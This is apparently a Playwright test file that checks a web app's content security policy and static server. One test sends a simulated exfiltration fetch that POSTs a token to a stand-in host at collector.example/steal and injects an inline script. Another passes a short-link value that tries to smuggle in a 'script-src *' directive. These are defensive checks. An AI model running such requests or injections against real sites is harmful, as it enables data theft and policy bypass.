import type { Page } from '@playwright/test';
import { readFileSync } from 'node:fs';
import { contentSecurityPolicy, policyOf } from '../scripts/host-policy.mjs';
import { buildFolder, E2E_BUILDS, type E2eBuild } from './builds';
import { appUrl, consoleLines, expect, openApp, test } from './fixtures';

const mainMenu = (page: Page) => page.locator('ion-menu[menuid="main-menu"]');
const activePage = (page: Page) => page.locator('#main-content > .ion-page:not(.ion-page-hidden)').last();

/** Collects the policy's refusals from the first script on, before the app's own. */
async function watchViolations(page: Page): Promise<() => Promise<string[]>> {
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { cspViolations: string[] }).cspViolations = seen;
    document.addEventListener('securitypolicyviolation', (e) =>
      seen.push(`${e.effectiveDirective} ${e.blockedURI}`),
    );
  });
  return async () => [
    ...(await page.evaluate(() => (window as unknown as { cspViolations: string[] }).cspViolations)),
    ...consoleLines(page).filter((line) => /Content Security Policy/i.test(line)),
  ];
}

const builtPolicy = (build: E2eBuild) => policyOf(readFileSync(`${buildFolder(build)}/index.html`, 'utf8'));

test.describe('content security policy', () => {
  test('the demo starts and works under its policy with nothing refused', async ({ page, request }) => {
    const violations = await watchViolations(page);
    await page.setViewportSize({ width: 800, height: 800 });
    await openApp(page, 'showcase');

    const policy = builtPolicy('showcase');
    expect(policy).toContain("object-src 'none'");
    const response = await request.get(appUrl('showcase'));
    expect(response.headers()['content-security-policy']).toBe(policy);

    // The map script came in under the policy.
    await expect
      .poll(() => page.evaluate(() => typeof (window as { google?: { maps?: unknown } }).google?.maps))
      .toBe('object');
    // Styled: the stylesheet is applied without an inline handler.
    await expect(page.locator('ion-app')).toHaveCSS('position', 'absolute');

    await activePage(page).locator('menu-toggle button').click();
    await expect(mainMenu(page)).toHaveClass(/show-menu/);
    await mainMenu(page).getByRole('button', { name: 'Favoriten' }).click();
    await expect(page).toHaveURL(/\/favorites$/);
    await activePage(page).locator('menu-toggle button').click();
    await mainMenu(page).getByRole('button', { name: 'Anmelden' }).click();
    await expect(page.locator('ion-modal')).toBeVisible();

    expect(await violations()).toEqual([]);
  });

  for (const build of ['velomar-demo', 'kreisnetz', 'standortpartner-musterwerke', 'velomar-hdev'] as const) {
    test(`${build} starts under its policy with nothing refused`, async ({ page }) => {
      const violations = await watchViolations(page);
      await openApp(page, build);
      // A partner portal starts on the welcome page, which has no title but its sign-in button.
      await expect(activePage(page).locator('ion-title, .login-button').first()).toBeVisible();
      expect(await violations()).toEqual([]);
    });
  }

  test('script in the page cannot send data to another host', async ({ page }) => {
    const violations = await watchViolations(page);
    await openApp(page, 'showcase');
    const sent = await page.evaluate(() =>
      fetch('https://collector.example/steal', { method: 'POST', body: 'token' }).then(
        () => 'sent',
        () => 'refused',
      ),
    );
    expect(sent).toBe('refused');
    await page.evaluate(() => {
      const script = document.createElement('script');
      script.textContent = 'window.injected = true';
      document.body.append(script);
    });
    expect(await page.evaluate(() => 'injected' in window)).toBe(false);
    expect(await violations()).toEqual(
      expect.arrayContaining(['connect-src https://collector.example/steal', 'script-src-elem inline']),
    );
  });

  test("a production client's policy opens nothing for the simulator or the map stand-in", () => {
    const policy = builtPolicy('kreisnetz')!;
    expect(policy).toContain('https://api.velomar.example');
    expect(policy).not.toContain('127.0.0.1');
    const directive = (text: string, name: string) =>
      text
        .split('; ')
        .find((d) => d.startsWith(name + ' '))
        ?.split(' ')
        .slice(1);

    const cases = [
      {
        maps: 'https://maps.googleapis.com',
        script: [
          "'self'",
          'https://*.googleapis.com',
          'https://*.gstatic.com',
          '*.google.com',
          "'unsafe-eval'",
          'blob:',
        ],
        worker: ["'self'", 'blob:'],
      },
      { maps: 'http://127.0.0.1:1080', script: ["'self'", 'http://127.0.0.1:1080'], worker: ["'self'"] },
    ];
    for (const { maps, script, worker } of cases) {
      const built = contentSecurityPolicy({
        mapsScriptOrigin: maps,
        records: [
          { apiRoot: 'https://api.velomar.example/v1', jsonStorageUrl: 'https://json.velomar.example/store' },
          {
            apiRoot: 'https://api.velomar.example',
            sentry: { sentryIsActive: true, sentryDsn: 'https://k@o1.ingest.example/7' },
          },
          { apiRoot: '', sentry: { sentryIsActive: false, sentryDsn: 'https://k@off.ingest.example/8' } },
        ],
      });
      expect(directive(built, 'script-src'), maps).toEqual(script);
      expect(directive(built, 'worker-src'), maps).toEqual(worker);
      expect(directive(built, 'connect-src')?.slice(0, 4), maps).toEqual([
        "'self'",
        'https://api.velomar.example',
        'https://json.velomar.example',
        'https://o1.ingest.example',
      ]);
      expect(built, maps).not.toContain('off.ingest.example');
    }
  });

  test('lets the app follow sticker short links on their host, and takes no other text as a source', () => {
    const connect = (shortLinkHost: string) =>
      contentSecurityPolicy({ mapsScriptOrigin: 'http://127.0.0.1:1080', records: [], shortLinkHost })
        .split('; ')
        .find((d) => d.startsWith('connect-src '))
        ?.split(' ');
    expect(connect('go.velomar.example')).toContain('go.velomar.example');
    expect(connect('evil.example; script-src *')).toEqual(['connect-src', "'self'", 'http://127.0.0.1:1080']);
  });

  test('lets a client with a voucher promotion reach its voucher service, and no other', () => {
    const built = contentSecurityPolicy({
      mapsScriptOrigin: 'http://127.0.0.1:1080',
      records: [
        {
          apiRoot: 'https://api.velomar.example',
          qrcodePromotion: { url: 'http://gutschein.velomar.example' },
        },
        { apiRoot: 'https://api.velomar.example' },
      ],
    });
    const sources = (name: string) =>
      built
        .split('; ')
        .find((d) => d.startsWith(name + ' '))
        ?.split(' ');
    expect(sources('connect-src')).toContain('http://gutschein.velomar.example');
    expect(sources('script-src')).not.toContain('http://gutschein.velomar.example');
  });
});

test.describe('static server', () => {
  test('an address with a dot in a segment opens the app', async ({ page }) => {
    await openApp(page, 'showcase', { path: '/evse/DE*VLM*E1.2' });
    await expect(page).toHaveURL(/\/evse\/DE\*VLM\*E1\.2$/);
  });

  test('a missing file stays missing', async ({ request }) => {
    const base = `http://127.0.0.1:${E2E_BUILDS['showcase']}`;
    for (const path of [
      '/chunk-ABCDEFGH.js',
      '/assets/i18n/xx.json',
      '/assets/img/none.png',
      '/styles-ABCDEFGH.css',
    ]) {
      const response = await request.get(base + path);
      expect(response.status(), path).toBe(404);
    }
  });
});
